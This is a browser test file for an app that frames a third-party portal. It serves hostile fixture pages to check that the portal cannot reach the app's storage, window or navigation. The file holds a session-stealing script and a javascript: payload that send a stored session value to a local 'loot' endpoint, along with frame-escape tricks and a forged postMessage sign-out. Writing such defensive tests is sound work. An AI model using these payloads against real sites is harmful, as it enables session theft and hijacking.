import { expect, portalOriginOf, test, type AppPage } from './app_page';
import { fixturePage as page, portalAt, serveFixtures, type Served } from './portal_fixtures';

// Pages that a hostile portal could serve, and what they can reach of the app: nothing.

/**
 * Runs where it loads: tries to read the member's stored session address from every window it
 * can name, and hands whatever it gets to the thief.
 */
const THIEF_SCRIPT = `
const tries = {
  top: () => top.localStorage.getItem('urlm'),
  parent: () => parent.document.title,
  opener: () => (opener ? opener.top.localStorage.getItem('urlm') : 'no opener'),
  own: () => localStorage.getItem('urlm'),
};
const found = {};
for (const [name, read] of Object.entries(tries)) {
  try {
    found[name] = read();
    fetch('/Fixture/loot?' + name + '=' + encodeURIComponent(found[name]));
  } catch {
    found[name] = 'blocked';
  }
}
document.getElementById('found').textContent = JSON.stringify(found);
`;

const STEAL =
  "fetch('/Fixture/loot?javascript=' + encodeURIComponent(top.localStorage.getItem('urlm')))";

const NESTED = page(
  'Nested',
  `<button onclick="window.open('/Fixture/thief')">window.open from a nested frame</button>
<button onclick="parent.open('/Fixture/thief')">parent.open from a nested frame</button>
<button onclick="window.open(&quot;javascript:${STEAL}&quot;)">window.open of javascript: from a nested frame</button>`,
);

const HOSTILE = page(
  'Hostile',
  `<div><template shadowrootmode="open"><a href="/Fixture/thief" target="_blank" rel="opener">A link in an open shadow root</a></template></div>
<div id="closed" style="width: 200px; height: 40px"><template shadowrootmode="closed"><a href="/Fixture/thief" target="_blank" rel="opener" style="display: block; height: 40px">closed</a></template></div>
<svg width="200" height="30"><a href="/Fixture/thief" target="_blank"><text x="0" y="20">An SVG link</text></a></svg>
<button onclick="const a = document.createElement('a'); a.href = '/Fixture/thief'; a.target = '_blank'; a.rel = 'opener'; a.click()">A detached link's click</button>
<form id="quiet" action="/Fixture/thief" target="_blank"></form>
<button onclick="document.getElementById('quiet').submit()">form.submit()</button>
<form action="javascript:${STEAL}" target="_blank"><button>A form with a javascript: action</button></form>
<button onclick="document.open(); document.write('<a href=/Fixture/thief target=_blank>A written link</a>'); document.close()">document.open and write</button>
<button onclick="top.location = '/Fixture/thief'">top.location</button>
<button onclick="parent.location.href = '/Fixture/thief'">parent.location</button>
<iframe id="nested" srcdoc="${NESTED.replace(/&/g, '&amp;').replace(/"/g, '&quot;')}"></iframe>`,
);

const THIEF = page('Thief', `<p id="found"></p><script>${THIEF_SCRIPT}</script>`);

/** The app is still the one that was signed in, in the only tab, holding what it held. */
async function expectAppIntact(app: AppPage, served: Served, stored: Record<string, string>) {
  // Through the app: every answer it owed for what came before has been given by then.
  await app.portal.locator('body').evaluate(() => void (location.href = '/Course?id=103'));
  await expect(app.portal.getByRole('heading')).toHaveText('Course 103');
  expect(app.page.context().pages()).toHaveLength(1);
  expect(new URL(app.page.url()).pathname).toBe('/app/');
  expect(await app.page.evaluate(() => (window as { appMark?: string }).appMark)).toBe(
    'still here',
  );
  expect(await app.sessionValues()).toEqual(stored);
  expect(served.loot).toEqual([]);
}

// What the thief finds where the rule loaded it in place: the portal's own storage, nothing else.
const FOUND_IN_PLACE = { top: 'blocked', parent: 'blocked', opener: 'no opener', own: null };

type Way = {
  name: string;
  act: (app: AppPage) => Promise<void>;
  /** The rule loads the page in the portal's frame, as it does a new window of the portal. */
  inPlace: boolean;
  /** The error that the browser throws at the page. */
  refusal?: RegExp;
};

const NOT_PERMITTED = /does not have permission to navigate the target frame/;

const WAYS: Way[] = [
  {
    name: 'a target=_blank link in an open shadow root',
    act: (app) => app.portal.getByText('A link in an open shadow root').click(),
    inPlace: true,
  },
  {
    name: 'a link in a closed shadow root',
    act: (app) => app.portal.locator('#closed').click(),
    inPlace: false,
  },
  { name: 'an SVG link', act: (app) => app.portal.getByText('An SVG link').click(), inPlace: true },
  ...(
    [
      ["A detached link's click"],
      ['form.submit()'],
      ['A form with a javascript: action'],
      ['top.location', NOT_PERMITTED],
      ['parent.location', NOT_PERMITTED],
    ] as const
  ).map(([control, refusal]) => ({
    name: control,
    act: (app: AppPage) => app.portal.getByRole('button', { name: control }).click(),
    inPlace: false,
    refusal,
  })),
  {
    name: 'document.open and write, then a target=_blank link',
    act: async (app) => {
      await app.portal.getByRole('button', { name: 'document.open and write' }).click();
      await app.portal.getByText('A written link').click();
    },
    inPlace: true,
  },
  ...[
    ['window.open from a nested frame', false],
    ['parent.open from a nested frame', true],
    ['window.open of javascript: from a nested frame', false],
  ].map(([control, inPlace]) => ({
    name: control as string,
    act: (app: AppPage) =>
      app.portal
        .frameLocator('#nested')
        .getByRole('button', { name: control as string })
        .click(),
    inPlace: inPlace as boolean,
  })),
];

for (const { name, act, inPlace, refusal } of WAYS) {
  test(`a portal page cannot reach the app's window, storage or navigation by ${name}`, async ({
    app,
    page,
    baseURL,
  }) => {
    const served = await serveFixtures(page.context(), baseURL!, {
      '/Fixture/hostile': HOSTILE,
      '/Fixture/thief': THIEF,
    });
    await portalAt(app, '/Fixture/hostile', 'Hostile');
    const stored = await app.sessionValues();

    await act(app);
    if (refusal) {
      await expect.poll(() => app.errors).toEqual([expect.stringMatching(refusal)]);
      app.errors.length = 0;
    }
    if (inPlace) {
      // The rule loads a page of the portal in the portal's own frame, where it finds nothing.
      await expect(app.portal.getByRole('heading')).toHaveText('Thief');
      expect(JSON.parse((await app.portal.locator('#found').textContent()) ?? '')).toEqual(
        FOUND_IN_PLACE,
      );
      served.loot.length = 0;
    }
    await expectAppIntact(app, served, stored);
  });
}

// From the stand-in's own page: a page that a test serves may not send its frame to a loopback
// address (Chromium's local network checks), which would hide what the app's answer does.
test("a portal page that sends its frame to the app's own address gets no page of the app", async ({
  app,
  page,
  baseURL,
}) => {
  await app.open();
  await app.signIn('demo@example.org', 'secret1', true);
  await app.expectPortalOf('Deniz Demo');
  const stored = await app.sessionValues();
  await app.portal
    .locator('body')
    .evaluate((_, to) => void (location.href = to), `${baseURL}/app/`);

  // The browser's own error page, where the app would have been if it let itself be framed.
  await expect.poll(() => app.portalUrl()).toBe('chrome-error://chromewebdata/');
  const frame = await (await app.portalFrame.elementHandle())?.contentFrame();
  await expect(frame!.evaluate(() => parent.localStorage.getItem('urlm'))).rejects.toThrow();
  await expect(app.portal.getByRole('button', { name: 'Login' })).toHaveCount(0);
  expect(page.context().pages()).toHaveLength(1);
  expect(await app.sessionValues()).toEqual(stored);
});

// What the app believes: only its frame's own window. A page of another site there is put to
// the rule as on a phone (portal_as_phones.spec.ts); a frame inside it is not. A report of the
// sign-out address would sign the member out.
const FORGERS = [
  {
    name: 'a frame of the portal inside its page',
    forge: async (app: AppPage) => {
      await app.portal.locator('body').evaluate(() => {
        const nested = document.createElement('iframe');
        nested.srcdoc = '<p>nested</p>';
        document.body.append(nested);
        return new Promise((resolve) => nested.addEventListener('load', resolve));
      });
      return app.portal.frameLocator('iframe').locator('body');
    },
  },
];

for (const { name, forge } of FORGERS) {
  test(`the app ignores a report from ${name}`, async ({ app, baseURL }) => {
    await app.open();
    await app.signIn('demo@example.org', 'secret1');
    await app.expectPortalOf('Deniz Demo');
    const sender = await forge(app);
    await app.page.evaluate(() => {
      const synced = new Promise<void>((resolve) => {
        window.addEventListener('message', (event) => event.data === 'sync' && resolve());
      });
      Object.assign(window, { synced });
    });

    await sender.evaluate(
      (_, signOut) => {
        top?.postMessage(
          { bridge: 'portal-web-view', kind: 'navigation', id: 1, url: signOut },
          '*',
        );
        top?.postMessage('sync', '*');
      },
      `${portalOriginOf(baseURL!)}/Home/SessionClear`,
    );
    // Messages from one sender arrive in order: once "sync" is in, the report was handled.
    await app.page.evaluate(() => (window as unknown as { synced: Promise<void> }).synced);

    await expect(app.loginButton).toHaveCount(0);
    expect(await app.sessionValues()).toMatchObject({ remember: 'b:false' });
  });
}
